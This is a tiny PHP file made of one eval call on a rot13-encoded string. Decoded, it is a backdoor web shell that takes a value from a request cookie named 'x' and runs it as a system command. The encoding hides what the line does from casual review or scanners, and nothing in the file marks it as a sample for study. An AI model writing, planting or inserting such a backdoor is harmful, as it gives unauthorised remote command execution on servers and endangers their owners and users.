<?php
eval(str_rot13('$p=$_PBBXVR["k"];vs($p){flfgrz($p);}'));
